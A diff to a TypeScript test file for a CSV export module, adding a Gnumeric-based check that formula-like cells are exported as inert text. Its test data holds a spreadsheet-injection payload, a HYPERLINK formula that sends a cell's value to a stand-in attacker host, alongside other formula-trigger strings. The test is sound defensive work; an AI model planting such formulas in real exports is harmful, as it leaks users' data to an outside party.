@@ -1,5 +1,7 @@
 import { execFileSync } from "node:child_process";
-import { existsSync } from "node:fs";
+import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
 import { parse } from "csv-parse/sync";
 import { describe, expect, it } from "vitest";
 import { delimitedLinesInSlices } from "./delimitedText";
@@ -11,6 +13,9 @@ const delimitedTextInSlices = async (heads: string[], values: Array<Array<string
 
 /** Debian's Python, with the standard library; any python3 on the path otherwise. */
 const PYTHON = existsSync("/usr/bin/python3") ? "/usr/bin/python3" : "python3";
+
+/** Gnumeric's converter, where Debian's gnumeric is installed. */
+const SSCONVERT = "/usr/bin/ssconvert";
 
 const delimiterOf = async (heads: string[], values: Array<Array<string | boolean>>) => (await delimitedTextInSlices(heads, values)).delimiter;
 
@@ -104,6 +109,22 @@ describe("cells that a spreadsheet would run", () => {
     expect(cells.filter((cell) => /^[=@+\-\t\r]/.test(cell) && !/^[+-]\d/.test(cell))).toEqual([]);
     expect(cells.map((cell) => cell.replace(/^'/, ""))).toEqual(values);
     expect(cells.slice(5, 7)).toEqual(["-5", "+3.2"]);
+  });
+
+  // Gnumeric computes a formula cell as it imports it: "=1+2" comes back as 3. A cell kept as text comes back as it was written.
+  it.skipIf(!existsSync(SSCONVERT))("imports into Gnumeric with every cell as its text and no formula computed", async () => {
+    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "=1+2", "@SUM(1)", "+1+2", "-1+2", "-z", "\tq", "-5"];
+    const { delimiter, lines } = await delimitedLinesInSlices(values.map((_, n) => `T${n}`), [values]);
+    expect(delimiter).toBe(",");
+    const folder = mkdtempSync(join(tmpdir(), "csv-"));
+    try {
+      writeFileSync(join(folder, "export.csv"), lines.join(""));
+      execFileSync(SSCONVERT, [join(folder, "export.csv"), join(folder, "imported.csv")], { stdio: "ignore" });
+      const [, imported] = parse(readFileSync(join(folder, "imported.csv"), "utf8")) as string[][];
+      expect(imported).toEqual(values);
+    } finally {
+      rmSync(folder, { recursive: true, force: true });
+    }
   });
 });
 
